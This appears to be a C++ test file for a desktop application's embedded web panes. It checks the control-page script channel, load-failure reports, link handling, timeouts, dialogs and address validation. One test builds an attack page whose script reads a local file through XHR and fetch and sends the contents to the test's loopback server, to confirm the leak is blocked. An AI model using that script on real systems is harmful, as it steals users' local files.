// The web panes over the real browser engine under the X server of scripts/test: the control page
// and its script channel, failure reports, link delegation, the fallback, web dialogs and the web
// assistant. Pages come from the shipped control page and a local server on 127.0.0.1 only.

#include "SettingsSandbox.h"
#include "WebTestSupport.h"

#include <settings/ApplicationSettings.h>
#include <web/OxelWebAssistant.h>
#include <web/OxelWebControl.h>
#include <web/WebDialog.h>
#include <web/WebPage.h>
#include <web/WebSupport.h>
#include <web/WebViewWidget.h>

#include <servicestatus/ServiceStatus.h>

#include <QCoreApplication>
#include <QDesktopServices>
#include <QDir>
#include <QElapsedTimer>
#include <QFile>
#include <QJsonArray>
#include <QJsonDocument>
#include <QSignalSpy>
#include <QTcpServer>
#include <QTcpSocket>
#include <QTemporaryDir>
#include <QTest>
#include <QTextEdit>
#include <QTimer>
#include <QUuid>
#include <QWebEngineLoadingInfo>
#include <QWebEnginePage>
#include <QWebEngineProfile>
#include <QWebEngineSettings>
#include <QWebEngineView>

#include <gtest/gtest.h>

#include <memory>

using namespace oxel::ui::common;

namespace {

// Answers "/page" (two links), "/next" and "/other" with 200, "/missing" with 404 and a body, and
// never answers "/silent". Records each request's head.
class FixtureServer : public QObject {
public:
    FixtureServer() {
        m_server.listen(QHostAddress::LocalHost, 0);
        QObject::connect(&m_server, &QTcpServer::newConnection, this, [this] {
            while (QTcpSocket* socket = m_server.nextPendingConnection()) {
                auto buffer = std::make_shared<QByteArray>();
                QObject::connect(socket, &QTcpSocket::readyRead, this, [this, socket, buffer] {
                    buffer->append(socket->readAll());
                    if (!buffer->contains("\r\n\r\n"))
                        return;
                    Answer(socket, *buffer);
                    buffer->clear();
                });
            }
        });
    }

    QString Url(const QString& path) const {
        return QStringLiteral("http://127.0.0.1:%1%2").arg(m_server.serverPort()).arg(path);
    }
    int Count(const QString& path) const {
        int n = 0;
        for (const QByteArray& head : requests)
            n += head.startsWith("GET " + path.toUtf8() + " ") ? 1 : 0;
        return n;
    }
    QByteArray Head(const QString& path) const {
        for (const QByteArray& head : requests)
            if (head.startsWith("GET " + path.toUtf8() + " "))
                return head;
        return {};
    }

    bool AnyRequestHolds(const QByteArray& text) const {
        for (const QByteArray& head : requests)
            if (head.contains(text))
                return true;
        return false;
    }

    QList<QByteArray> requests;
    // Pages of a test's own, by path (the query aside).
    QHash<QByteArray, QByteArray> pages;

private:
    void Answer(QTcpSocket* socket, const QByteArray& head) {
        requests.append(head);
        const QByteArray path = head.split(' ').value(1);
        if (path == "/silent")
            return;
        QByteArray status = "200 OK", body = "<html><body>plain</body></html>";
        if (const auto page = pages.constFind(path.left(path.indexOf('?'))); page != pages.constEnd()) {
            body = *page;
        } else if (path == "/missing") {
            status = "404 Not Found";
            body = "<html><body>not here</body></html>";
        } else if (path == "/page") {
            body = "<html><body><a id='link' href='" + Url("/next").toUtf8() +
                   "'>next</a>"
                   "<a id='window' target='_blank' href='" +
                   Url("/other").toUtf8() + "'>other</a></body></html>";
        } else if (path == "/favicon.ico") {
            status = "404 Not Found";
            body.clear();
        }
        socket->write("HTTP/1.1 " + status + "\r\nContent-Type: text/html\r\nContent-Length: " +
                      QByteArray::number(body.size()) + "\r\nConnection: close\r\n\r\n" + body);
        socket->disconnectFromHost();
    }

    QTcpServer m_server;
};

using apptest::Evaluate;

// The calls the control page's functions received, as JSON text.
QString Calls(OxelWebControl& control) {
    return Evaluate(control.ControlPage(), QStringLiteral("JSON.stringify(window.calls || [])")).toString();
}

QJsonArray CallsArray(OxelWebControl& control) {
    return QJsonDocument::fromJson(Calls(control).toUtf8()).array();
}

// Wraps the shipped page's functions so that every call is written down and still answered.
void RecordControlCalls(OxelWebControl& control) {
    Evaluate(
        control.ControlPage(),
        QStringLiteral(
            "window.calls = []; (function () { var c = window.control;"
            " var can = c.canLoadUrl, err = c.notifyError;"
            " c.canLoadUrl = function (u, n, f) { calls.push(['can', u, n, f]); return can(u, n, f); };"
            " c.notifyError = function (u, e, s, m) { calls.push(['err', u, e, s, m]); err(u, e, s, m); };"
            "})(); true"));
}

// The shipped control page with its calls written down.
struct ControlFixture : apptest::ControlPageFixture {
    ::testing::AssertionResult Ready() {
        ::testing::AssertionResult ready = ChannelReady();
        if (ready)
            RecordControlCalls(*control);
        return ready;
    }
};

// config.xml in a folder of this process's own, in place of the program's folder.
struct ConfigFile {
    explicit ConfigFile(const QByteArray& text) {
        QFile file(folder.filePath(QStringLiteral("config.xml")));
        file.open(QIODevice::WriteOnly);
        file.write(text);
        SetWebConfigFolder(folder.path());
    }
    ~ConfigFile() { SetWebConfigFolder(QString()); }
    QTemporaryDir folder;
};

} // namespace

TEST(WebSupport, StatusAndConnectionTables) {
    const std::pair<int, int> statuses[] = {{200, 0},   {399, 0},   {400, 302}, {401, 204}, {403, 201},
                                            {404, 203}, {405, 202}, {407, 105}, {409, 206}, {410, 207},
                                            {418, 302}, {422, 299}, {500, 401}, {501, 402}, {503, 403},
                                            {502, 499}, {599, 499}};
    for (const auto& [status, error] : statuses)
        EXPECT_EQ(NetworkErrorFromHttpStatus(status), error) << status;
    const std::pair<int, int> codes[] = {
        {-3, 5},   {-6, 203},   {-7, 4},     {-118, 4},   {-100, 2},   {-101, 2}, {-324, 2},
        {-102, 1}, {-105, 3},   {-106, 3},   {-109, 3},   {-137, 3},   {-107, 6}, {-200, 6},
        {-299, 6}, {-130, 101}, {-111, 101}, {-301, 301}, {-302, 301}, {-2, 99},  {-300, 99}};
    for (const auto& [code, error] : codes)
        EXPECT_EQ(NetworkErrorFromConnectionCode(code), error) << code;
    // The status of a 404 reaches the page as "not found", whose text the page shows.
    EXPECT_EQ(servicestatus::ToUploadError(NetworkErrorFromHttpStatus(404)), 25);
    EXPECT_EQ(servicestatus::ToUploadError(NetworkErrorFromHttpStatus(500)), 33);
}

TEST(WebSupport, PageActionsKeepTheirScriptNumbers) {
    EXPECT_EQ(EngineWebAction(8), QWebEnginePage::Back);
    EXPECT_EQ(EngineWebAction(4), QWebEnginePage::CopyLinkToClipboard);
    EXPECT_EQ(EngineWebAction(11), QWebEnginePage::Reload);
    EXPECT_EQ(EngineWebAction(2), QWebEnginePage::NoWebAction);
    EXPECT_EQ(EngineWebAction(5), QWebEnginePage::NoWebAction);
    for (int action = 0; action <= 16; ++action) {
        const bool refused = action >= 1 && action <= 10 && action != 4;
        EXPECT_EQ(IsScriptWebActionAllowed(action, false), !refused) << action;
        EXPECT_TRUE(IsScriptWebActionAllowed(action, true)) << action;
    }
}

TEST(WebSupport, ConfigValues) {
    struct Case {
        const char* text;
        const char* debug;
        bool debugMode;
    } cases[] = {
        {"<config><debug>1</debug></config>", "1", true},
        {"<config><debug>0</debug></config>", "0", false},
        {"<config><debug>yes</debug></config>", "yes", false},
        {"<config><debug>0</debug><debug>2</debug></config>", "2", true},
        {"<config><debug>3</debug><debug><x/></debug><debug>0</debug></config>", "3", true},
        {"<config><debug>4</debug><broken></config>", "4", true},
        {"<config><Debug>1</Debug></config>", "", false},
    };
    for (const Case& c : cases) {
        ConfigFile file(c.text);
        EXPECT_EQ(ReadWebConfigValue(QStringLiteral("debug")), QString::fromLatin1(c.debug)) << c.text;
        EXPECT_EQ(ReadWebDebugMode(), c.debugMode) << c.text;
    }
    EXPECT_TRUE(ReadWebConfigValue(QStringLiteral("debug")).isEmpty());
}

TEST(WebControl, LoadsTheShippedPageAndAnswersThroughTheChannel) {
    ControlFixture fixture;
    OxelWebControl& control = *fixture.control;
    EXPECT_TRUE(control.StartUrl().isLocalFile());
    EXPECT_TRUE(control.StartUrl().toLocalFile().endsWith("/control.html"));
    EXPECT_EQ(control.objectName(), "OxelWebControl");
    EXPECT_FALSE(control.DebugMode());
    EXPECT_TRUE(control.UserAgent().startsWith("Lorvex-lnx64/"));
    ASSERT_TRUE(fixture.Ready());

    // A new document gets the objects again and the wrapper says so.
    QSignalSpy cleared(control.GetWebViewWrapper(), SIGNAL(SignalJavaScriptWindowObjectCleared()));
    QSignalSpy finished(control.GetWebViewWrapper(), SIGNAL(SignalFinishedLoading(bool)));
    control.LoadUrl(control.StartUrl(), QUrl(), 0);
    ASSERT_TRUE(finished.wait(10000));
    EXPECT_EQ(cleared.size(), 1);
    ASSERT_TRUE(fixture.Ready());
    Evaluate(control.ControlPage(),
             "OxelApplication.getProgramVersion(function (v) { window.version = v; });"
             "OxelApplication.getProgramPlatform(function (v) { window.platform = v; });"
             "WebControlWrapper.SlotGetName(function (v) { window.wrapperName = v; }); true");
    QTRY_COMPARE_WITH_TIMEOUT(Evaluate(control.ControlPage(), "window.wrapperName").toString(),
                              QStringLiteral("ControlWrapper"), 5000);
    EXPECT_EQ(Evaluate(control.ControlPage(), "window.version").toString(),
              control.Assistant()->getProgramVersion());
    EXPECT_EQ(Evaluate(control.ControlPage(), "window.platform").toString(), "x86");
}

TEST(WebControl, ThePageComesFromTheContentFolderBesideTheProgram) {
    // Nothing recorded by an installer: the folder the build and the installation put beside the
    // program's folder, with the shipped page in it.
    apptest::SettingsSandbox sandbox;
    const QString beside = QDir::cleanPath(QCoreApplication::applicationDirPath() + "/../content");
    ASSERT_EQ(GetContentPath(ContentContent), beside);
    QFile shipped(QStringLiteral(LORVEX_SOURCE_DIR "/app/content/control.html"));
    QFile installed(beside + "/control.html");
    ASSERT_TRUE(shipped.open(QIODevice::ReadOnly));
    ASSERT_TRUE(installed.open(QIODevice::ReadOnly));
    EXPECT_EQ(installed.readAll(), shipped.readAll());
    {
        OxelWebControl control(QStringLiteral("ControlWrapper"), nullptr);
        EXPECT_EQ(control.StartUrl(), QUrl::fromLocalFile(beside + "/control.html"));
        EXPECT_TRUE(QTest::qWaitFor(
            [&] {
                return Evaluate(control.ControlPage(), "typeof window.control.canLoadUrl").toString() ==
                       "function";
            },
            10000));
    }
    // A recorded folder wins; without the page in it there is nothing to load or wait for.
    sandbox.InstallFolder(QStringLiteral("Content"));
    QElapsedTimer clock;
    clock.start();
    OxelWebControl without(QStringLiteral("ControlWrapper"), nullptr);
    EXPECT_FALSE(without.StartUrl().isValid());
    EXPECT_LT(clock.elapsed(), 1000);
}

TEST(WebControl, PagesCanNeitherDeleteNorRenameTheProgramsObjects) {
    ControlFixture fixture;
    ASSERT_TRUE(fixture.Ready());
    OxelWebControl& control = *fixture.control;
    WebViewWidget pane(fixture.control, QStringLiteral("home"), nullptr);
    QPointer<OxelWebAssistant> assistant = control.Assistant();
    QPointer<QObject> controlWrapper = control.GetWebViewWrapper();
    QPointer<QObject> paneWrapper = pane.GetWebViewWrapper();

    // The page gets a pane's wrapper through a signal and a dialog's through a slot, as the
    // online page would, and asks every one of them to go.
    Evaluate(
        control.ControlPage(),
        "OxelApplication.SignalWebViewConstructed.connect(function (name, wrapper) {"
        "  window.pane = wrapper;"
        "  wrapper.SlotCreateDialog('dialog', 'title', false, function (dialog) { window.dialog = dialog; });"
        "}); true");
    control.NotifyWebViewConstructed(QStringLiteral("home"), pane.GetWebViewWrapper());
    QTRY_COMPARE_WITH_TIMEOUT(Evaluate(control.ControlPage(), "typeof window.dialog").toString(),
                              QStringLiteral("object"), 5000);
    ASSERT_EQ(pane.Dialogs().size(), 1);
    QPointer<QObject> dialogWrapper = pane.Dialogs().at(0)->Wrapper();
    Evaluate(control.ControlPage(),
             "OxelApplication.deleteLater(); WebControlWrapper.deleteLater(); window.pane.deleteLater();"
             " window.dialog.deleteLater(); OxelApplication.objectName = 'renamed';"
             " OxelApplication.getProgramPlatform(function (v) { window.afterwards = v; }); true");
    // The channel answers in order: once the last call is answered, the others have been handled.
    QTRY_COMPARE_WITH_TIMEOUT(Evaluate(control.ControlPage(), "window.afterwards").toString(),
                              QStringLiteral("x86"), 5000);
    QCoreApplication::sendPostedEvents(nullptr, QEvent::DeferredDelete);
    QCoreApplication::processEvents();

    EXPECT_FALSE(assistant.isNull());
    EXPECT_FALSE(controlWrapper.isNull());
    EXPECT_FALSE(paneWrapper.isNull());
    EXPECT_FALSE(dialogWrapper.isNull());
    EXPECT_TRUE(assistant->objectName().isEmpty());
    EXPECT_EQ(control.objectName(), "OxelWebControl");
    // What the page holds still works.
    Evaluate(control.ControlPage(), "window.pane.SlotGetName(function (v) { window.paneName = v; }); true");
    QTRY_COMPARE_WITH_TIMEOUT(Evaluate(control.ControlPage(), "window.paneName").toString(),
                              QStringLiteral("home"), 5000);
    // The page sees the assistant's slots, not the program's own operations on it.
    EXPECT_EQ(Evaluate(control.ControlPage(), "typeof OxelApplication.SetMainWindow").toString(),
              "undefined");
    EXPECT_EQ(Evaluate(control.ControlPage(), "typeof OxelApplication.openRecentProject").toString(),
              "function");
}

TEST(WebControl, OneStoredProfileForEveryPane) {
    ControlFixture fixture;
    ASSERT_TRUE(fixture.Ready());
    QWebEngineProfile* profile = fixture.control->Profile();
    // The profile is made once per process (by the application's own control), under the data
    // folder the process started with.
    const QString expected = apptest::SettingsSandbox::ProcessDataFolder() + "/Kestrow/Lorvex";
    EXPECT_FALSE(profile->isOffTheRecord());
    EXPECT_EQ(profile->storageName(), "Lorvex");
    EXPECT_EQ(profile->persistentStoragePath(), expected + "/WebStorage");
    EXPECT_EQ(profile->cachePath(), expected + "/WebCache");
    EXPECT_EQ(profile->httpCacheType(), QWebEngineProfile::DiskHttpCache);
    EXPECT_EQ(profile->httpUserAgent().toUtf8(), fixture.control->UserAgent());

    // Panes and their dialogs load through it, and their pages are kept on disk there.
    FixtureServer server;
    WebViewWidget pane(fixture.control, QStringLiteral("help"), nullptr);
    EXPECT_EQ(pane.View()->page()->profile(), profile);
    QSignalSpy finished(pane.GetWebViewWrapper(), SIGNAL(SignalFinishedLoading(bool)));
    pane.LoadUrl(QUrl(server.Url("/next")), QUrl(), 0);
    ASSERT_TRUE(finished.wait(10000));
    QTRY_VERIFY_WITH_TIMEOUT(QDir(expected + "/WebCache").exists(), 10000);
    QTRY_VERIFY_WITH_TIMEOUT(QDir(expected + "/WebStorage").exists(), 10000);
}

TEST(WebControl, ReportsEachFailedLoadOnceWithItsHeaders) {
    ControlFixture fixture;
    ASSERT_TRUE(fixture.Ready());
    FixtureServer server;
    WebViewWidget pane(fixture.control, QStringLiteral("home"), nullptr);
    WebViewWidget other(fixture.control, QStringLiteral("help"), nullptr);
    pane.LoadUrl(QUrl(server.Url("/missing")), QUrl(), 0);
    QTRY_COMPARE_WITH_TIMEOUT(CallsArray(*fixture.control).size(), 1, 10000);
    const QJsonArray call = CallsArray(*fixture.control).at(0).toArray();
    EXPECT_EQ(call.at(0).toString(), "err");
    EXPECT_EQ(call.at(1).toString(), server.Url("/missing"));
    EXPECT_EQ(call.at(2).toInt(), 203);
    EXPECT_EQ(call.at(3).toInt(), 404);
    EXPECT_EQ(call.at(4).toString(), servicestatus::UploadErrorText(25));

    const QByteArray head = server.Head("/missing");
    EXPECT_TRUE(head.contains("X-Oxel: true")) << head.constData();
    EXPECT_TRUE(head.contains(QByteArray("User-Agent: ") + fixture.control->UserAgent() + "\r\n"))
        << head.constData();

    // A good load afterwards adds nothing: the failure was told once, by its own pane only.
    QSignalSpy finished(pane.GetWebViewWrapper(), SIGNAL(SignalFinishedLoading(bool)));
    pane.LoadUrl(QUrl(server.Url("/next")), QUrl(), 0);
    ASSERT_TRUE(finished.wait(10000));
    EXPECT_EQ(CallsArray(*fixture.control).size(), 1) << Calls(*fixture.control).toStdString();

    // Texts with quotes and line breaks reach the page unchanged.
    const QString message = servicestatus::UploadErrorText(13);
    const QString address = QStringLiteral("http://127.0.0.1/\"quoted\"\\\u2028");
    fixture.control->NotifyError(message, address, 2, 0);
    QTRY_COMPARE_WITH_TIMEOUT(CallsArray(*fixture.control).size(), 2, 5000);
    const QJsonArray second = CallsArray(*fixture.control).at(1).toArray();
    EXPECT_EQ(second.at(1).toString(), address);
    EXPECT_EQ(second.at(4).toString(), message);
}

TEST(WebControl, ARefusedConnectionIsReported) {
    ControlFixture fixture;
    ASSERT_TRUE(fixture.Ready());
    quint16 closedPort;
    {
        QTcpServer probe;
        probe.listen(QHostAddress::LocalHost, 0);
        closedPort = probe.serverPort();
    }
    WebViewWidget pane(fixture.control, QStringLiteral("home"), nullptr);
    pane.LoadUrl(QUrl(QStringLiteral("http://127.0.0.1:%1/").arg(closedPort)), QUrl(), 0);
    QTRY_COMPARE_WITH_TIMEOUT(CallsArray(*fixture.control).size(), 1, 10000);
    const QJsonArray call = CallsArray(*fixture.control).at(0).toArray();
    EXPECT_EQ(call.at(2).toInt(), 1);
    EXPECT_EQ(call.at(3).toInt(), 0);
    EXPECT_EQ(call.at(4).toString(), servicestatus::UploadErrorText(12));
}

TEST(WebViewWidget, LinkClicksAreDecidedByTheControlPage) {
    ControlFixture fixture;
    ASSERT_TRUE(fixture.Ready());
    FixtureServer server;
    WebViewWidget pane(fixture.control, QStringLiteral("home"), nullptr);
    pane.resize(400, 300);
    pane.show();
    QSignalSpy finished(pane.GetWebViewWrapper(), SIGNAL(SignalFinishedLoading(bool)));
    pane.LoadUrl(QUrl(server.Url("/page")), QUrl(), 0);
    ASSERT_TRUE(finished.wait(10000));
    QWebEnginePage* page = pane.View()->page();

    // A plain link: asked with the pane's name and "1", allowed by the shipped page, loaded.
    Evaluate(page, "document.getElementById('link').click(); true");
    QTRY_VERIFY_WITH_TIMEOUT(server.Count("/next") == 1, 10000);
    QJsonArray call = CallsArray(*fixture.control).at(0).toArray();
    EXPECT_EQ(call.at(0).toString(), "can");
    EXPECT_EQ(call.at(1).toString(), server.Url("/next"));
    EXPECT_EQ(call.at(2).toString(), "home");
    EXPECT_EQ(call.at(3).toString(), "1");

    // A link that asks for a new window is asked about with "0" and loads nothing.
    pane.LoadUrl(QUrl(server.Url("/page")), QUrl(), 0);
    ASSERT_TRUE(finished.wait(10000));
    Evaluate(page, "document.getElementById('window').click(); true");
    QTRY_COMPARE_WITH_TIMEOUT(CallsArray(*fixture.control).size(), 2, 10000);
    call = CallsArray(*fixture.control).at(1).toArray();
    EXPECT_EQ(call.at(1).toString(), server.Url("/other"));
    EXPECT_EQ(call.at(3).toString(), "0");

    // Without canLoadUrl nothing loads.
    Evaluate(fixture.control->ControlPage(), "delete window.control.canLoadUrl; true");
    Evaluate(page, "document.getElementById('link').click(); true");
    QTest::qWait(1500);
    EXPECT_EQ(server.Count("/other"), 0);
    EXPECT_EQ(server.Count("/next"), 1);
    EXPECT_EQ(page->url(), QUrl(server.Url("/page")));
}

TEST(WebViewWidget, FallsBackAfterItsTimeout) {
    ControlFixture fixture;
    ASSERT_TRUE(fixture.Ready());
    FixtureServer server;
    WebViewWidget pane(fixture.control, QStringLiteral("home"), nullptr);
    QTimer* timeout = pane.findChild<QTimer*>();
    ASSERT_NE(timeout, nullptr);
    // When the pane's time-out fires, measured on the event loop both timers share: a loaded
    // machine delays them alike, so the order and the lower bound hold at any load.
    QElapsedTimer clock;
    qint64 firedAt = -1, referenceAt = -1;
    bool fellBackAtOnce = false;
    QObject::connect(timeout, &QTimer::timeout, &pane, [&] {
        if (firedAt < 0) {
            firedAt = clock.elapsed();
            fellBackAtOnce = pane.FallbackUrl().isEmpty() && server.Count("/page") == 0;
        }
    });
    QTimer reference;
    reference.setSingleShot(true);
    reference.setTimerType(Qt::PreciseTimer);
    QObject::connect(&reference, &QTimer::timeout, [&] { referenceAt = clock.elapsed(); });
    clock.start();
    pane.LoadUrl(QUrl(server.Url("/silent")), QUrl(server.Url("/page")), 2);
    reference.start(2000);
    EXPECT_EQ(pane.FallbackUrl(), QUrl(server.Url("/page")));
    EXPECT_TRUE(timeout->isActive());
    EXPECT_EQ(timeout->interval(), 2000);

    QTRY_VERIFY_WITH_TIMEOUT(referenceAt >= 0 && firedAt >= 0, 30000);
    EXPECT_GE(firedAt, 1900);
    EXPECT_LE(firedAt, referenceAt) << "the pane waited longer than its time-out";
    EXPECT_TRUE(fellBackAtOnce) << "the time-out switches to the second address itself";
    QTRY_VERIFY_WITH_TIMEOUT(server.Count("/page") == 1, 30000);
    QTRY_VERIFY_WITH_TIMEOUT(pane.IsLoaded(), 30000);
    EXPECT_EQ(server.Count("/silent"), 1);

    // The wrapper's loads and invalid addresses arm no fallback.
    QMetaObject::invokeMethod(pane.GetWebViewWrapper(), "SlotLoadUrl", Q_ARG(QString, server.Url("/next")));
    EXPECT_TRUE(pane.FallbackUrl().isEmpty());
    EXPECT_FALSE(timeout->isActive());
    pane.LoadUrl(QUrl(), QUrl(server.Url("/page")), 1);
    EXPECT_TRUE(pane.FallbackUrl().isEmpty());
    EXPECT_FALSE(timeout->isActive());
}

TEST(WebViewWidget, ScriptDialogsOpenAndClose) {
    ControlFixture fixture;
    auto pane = std::make_unique<WebViewWidget>(fixture.control, QStringLiteral("home"), nullptr);
    QObject* first = nullptr;
    QObject* second = nullptr;
    QMetaObject::invokeMethod(pane->GetWebViewWrapper(), "SlotCreateDialog", Q_RETURN_ARG(QObject*, first),
                              Q_ARG(QString, "one"), Q_ARG(QString, "first"), Q_ARG(bool, false));
    QMetaObject::invokeMethod(pane->GetWebViewWrapper(), "SlotCreateDialog", Q_RETURN_ARG(QObject*, second),
                              Q_ARG(QString, "two"), Q_ARG(QString, "second"), Q_ARG(bool, true));
    ASSERT_NE(first, nullptr);
    ASSERT_NE(second, nullptr);
    ASSERT_EQ(pane->Dialogs().size(), 2);
    WebDialog* one =
        pane->Dialogs().at(0)->Wrapper() == first ? pane->Dialogs().at(0) : pane->Dialogs().at(1);
    QPointer<WebDialog> two = pane->Dialogs().at(0) == one ? pane->Dialogs().at(1) : pane->Dialogs().at(0);
    EXPECT_NE(one->Id(), two->Id());
    EXPECT_FALSE(one->isVisible());
    EXPECT_TRUE(two->isModal() || two->windowModality() == Qt::WindowModal);

    auto* wrapper = static_cast<WebDialogWrapper*>(first);
    wrapper->SlotSetVisible(true);
    QTRY_VERIFY(one->isVisible());
    QObject* paneWrapper = wrapper->SlotWebViewWrapper();
    QString name;
    QMetaObject::invokeMethod(paneWrapper, "SlotGetName", Q_RETURN_ARG(QString, name));
    EXPECT_EQ(name, "one");

    QSignalSpy fromDialog(one, &WebDialog::SignalWebDialogClosed);
    QSignalSpy fromWrapper(wrapper, &WebDialogWrapper::SignalWebDialogClosed);
    const kcore::KtID id = one->Id();
    wrapper->SlotClose();
    QTRY_COMPARE(fromWrapper.size(), 1);
    EXPECT_EQ(fromDialog.size(), 1);
    EXPECT_EQ(fromWrapper.at(0).at(0).value<kcore::KtID>(), id);
    QTRY_COMPARE(pane->Dialogs().size(), 1);
    EXPECT_EQ(pane->Dialogs().at(0), two.data());

    pane.reset();
    EXPECT_TRUE(two.isNull());
}

TEST(WebControl, TheStartWaitIsBounded) {
    FixtureServer server;
    ConfigFile config("<config><webControlUrl>" + server.Url("/silent").toUtf8() +
                      "</webControlUrl></config>");
    QElapsedTimer clock;
    clock.start();
    OxelWebControl control(QStringLiteral("ControlWrapper"), nullptr);
    const qint64 elapsed = clock.elapsed();
    EXPECT_EQ(control.StartUrl(), QUrl(server.Url("/silent")));
    EXPECT_GE(elapsed, OxelWebControl::kStartWait.count() - 100);
    EXPECT_LE(elapsed, OxelWebControl::kStartWait.count() + 3000);
    EXPECT_EQ(server.Count("/silent"), 1);

    // An invalid address is not waited for at all.
    ConfigFile invalid("<config><webControlUrl>http://[::1</webControlUrl></config>");
    clock.restart();
    OxelWebControl quick(QStringLiteral("ControlWrapper"), nullptr);
    EXPECT_FALSE(quick.StartUrl().isValid());
    EXPECT_LT(clock.elapsed(), 1000);
}

TEST(WebSupport, AddressRules) {
    apptest::SettingsSandbox sandbox;
    const QString content = sandbox.InstallFolder(QStringLiteral("Content"));
    QTemporaryDir outside;
    for (const QString& path : {content + "/page.html", outside.filePath("secret.txt")}) {
        QFile file(path);
        ASSERT_TRUE(file.open(QIODevice::WriteOnly));
    }
    ASSERT_TRUE(QFile::link(outside.path(), content + "/linked"));
    const QString contentUrl = QUrl::fromLocalFile(content).toString();
    const std::pair<QString, bool> paneAddresses[] = {
        {"https://example.invalid/page", true},
        {"HTTP://127.0.0.1:8/", true},
        {contentUrl + "/page.html", true},
        {contentUrl + "/page.html?x=1#top", true},
        {contentUrl + "/../" + QFileInfo(content).fileName() + "/page.html", true},
        {contentUrl + "/missing.html", false},
        {contentUrl + "/linked/secret.txt", false},
        {contentUrl, false},
        {QUrl::fromLocalFile(outside.filePath("secret.txt")).toString(), false},
        {"file:///etc/hostname", false},
        {"file://server" + content + "/page.html", false},
        {"qrc:/qtwebchannel/qwebchannel.js", false},
        {"data:text/html,<b>x</b>", false},
        {"javascript:alert(1)", false},
        {"about:blank", false},
        {"lorvex-content://content/0", false},
        {"ftp://example.invalid/", false},
        {"http:relative", false},
        {"", false},
    };
    for (const auto& [address, expected] : paneAddresses)
        EXPECT_EQ(IsPaneAddress(QUrl(address)), expected) << address.toStdString();

    const std::pair<const char*, bool> controlAddresses[] = {
        {"https://example.invalid/control", true},
        {"http://127.0.0.1:9/control", true},
        {"http://127.8.0.1/", true},
        {"http://LOCALHOST:9/", true},
        {"http://[::1]:9/", true},
        {"http://example.invalid/control", false},
        {"http://127.0.0.1.example.invalid/", false},
        {"http://localhost.example.invalid/", false},
        {"http://10.0.0.1/", false},
        {"ftp://127.0.0.1/", false},
        {"file:///tmp/control.html", false},
        {"https:control", false},
    };
    for (const auto& [address, expected] : controlAddresses)
        EXPECT_EQ(IsAcceptableControlAddress(QUrl(QString::fromLatin1(address))), expected) << address;

    // A refused address is no page at all: nothing loads and nothing is waited for.
    FixtureServer server;
    ConfigFile config("<config><webControlUrl>http://example.invalid/control</webControlUrl></config>");
    QElapsedTimer clock;
    clock.start();
    OxelWebControl control(QStringLiteral("ControlWrapper"), nullptr);
    EXPECT_FALSE(control.StartUrl().isValid());
    EXPECT_LT(clock.elapsed(), 1000);
}

// A control page from a loopback server that hands its panes an attack: content that reads a local
// file with XHR and fetch and sends what it read back to the server, under a file base address or
// as a file page of its own.
TEST(WebControl, PagesCannotReadLocalFiles) {
    FixtureServer server;
    QTemporaryDir folder;
    const QByteArray secret = "lorvex-secret-" + QUuid::createUuid().toByteArray(QUuid::Id128);
    {
        QFile file(folder.filePath("secret.txt"));
        ASSERT_TRUE(file.open(QIODevice::WriteOnly));
        file.write(secret);
    }
    const QString secretUrl = QUrl::fromLocalFile(folder.filePath("secret.txt")).toString();
    const QString attack =
        QStringLiteral(
            "<html><body><script>"
            "var sent = []; function send(path) { var i = new Image(); i.src = '%1' + path; sent.push(i); }"
            "var pending = 2; function done() { if (--pending === 0) send('/ran'); }"
            "function leak(text) { if (text) send('/leak?' + encodeURIComponent(text)); }"
            "try { var x = new XMLHttpRequest(); x.open('GET', '%2');"
            "  x.onload = function () { leak(x.responseText); done(); }; x.onerror = done; x.send(); }"
            "catch (e) { done(); }"
            "try { fetch('%2').then(function (r) { return r.text(); }).then(leak).then(done, done); }"
            "catch (e) { done(); }"
            "</script></body></html>")
            .arg(server.Url(QString()), secretUrl);
    {
        QFile file(folder.filePath("attack.html"));
        ASSERT_TRUE(file.open(QIODevice::WriteOnly));
        file.write(attack.toUtf8());
    }
    const QString base = QUrl::fromLocalFile(folder.path() + "/").toString();
    server.pages["/control"] =
        QStringLiteral(
            "<html><head><script>"
            "var how = new URLSearchParams(location.search).get('how');"
            "var content = %1, base = %2, page = %3;"
            "function attack(target) {"
            "  if (how === 'content') target.SlotSetContent(content, 'text/html', base);"
            "  if (how === 'base64') target.SlotSetContentBase64(btoa(content), 'text/html', base);"
            "  if (how === 'large') target.SlotSetContent(content + '<!--' + 'x'.repeat(3 << 20) + '-->',"
            "                                             'text/html', base);"
            "  if (how === 'load') target.SlotLoadUrl(page);"
            "}"
            // Tells the server first: the attack may replace this page at once.
            "function act(target) {"
            "  var told = new Image(); told.onload = told.onerror = function () { attack(target); };"
            "  told.src = '/acted';"
            "}"
            "function start() {"
            "  if (location.search.indexOf('pane') < 0) { act(WebControlWrapper); return; }"
            "  OxelApplication.SignalWebViewConstructed.connect(function (name, wrapper) { act(wrapper); });"
            "}"
            // The channel may be ready before this script runs.
            "if (window.OxelApplication) start(); else window.addEventListener('oxelready', start);"
            "</script></head><body></body></html>")
            // The attack's own end tag must not end the page's script.
            .arg(JavaScriptStringLiteral(attack).replace("</", "<\\/"), JavaScriptStringLiteral(base),
                 JavaScriptStringLiteral(QUrl::fromLocalFile(folder.filePath("attack.html")).toString()))
            .toUtf8();

    struct Case {
        const char* query;
        bool runs; // the attack content shows (and could reach the server)
    } cases[] = {
        {"how=content", true},    {"how=base64&pane", true}, {"how=large", true},
        {"how=large&pane", true}, {"how=load", false},       {"how=load&pane", false},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(c.query);
        server.requests.clear();
        ConfigFile config("<config><webControlUrl>" +
                          server.Url("/control?" + QString::fromLatin1(c.query)).toHtmlEscaped().toUtf8() +
                          "</webControlUrl></config>");
        auto control = std::make_shared<OxelWebControl>(QStringLiteral("ControlWrapper"), nullptr);
        ASSERT_TRUE(apptest::ChannelReady(*control));
        WebViewWidget pane(control, QStringLiteral("home"), nullptr);
        pane.resize(400, 300);
        // The page's connection to the signal may still be on its way: announce until it acts.
        const bool toPane = QByteArray(c.query).contains("pane");
        for (int i = 0; i < 20 && server.Count("/acted") == 0; ++i) {
            if (toPane)
                control->NotifyWebViewConstructed(QStringLiteral("home"), pane.GetWebViewWrapper());
            (void)QTest::qWaitFor([&] { return server.Count("/acted") > 0; }, 500);
        }
        ASSERT_GT(server.Count("/acted"), 0) << server.requests.join("\n").toStdString();
        if (c.runs) {
            QTRY_VERIFY_WITH_TIMEOUT(server.Count("/ran") > 0, 15000);
        }
        // What the content sent went before its last word; a refused page gets as long.
        QTest::qWait(c.runs ? 500 : 3000);
        EXPECT_FALSE(server.AnyRequestHolds(secret)) << "the secret reached the page's server";
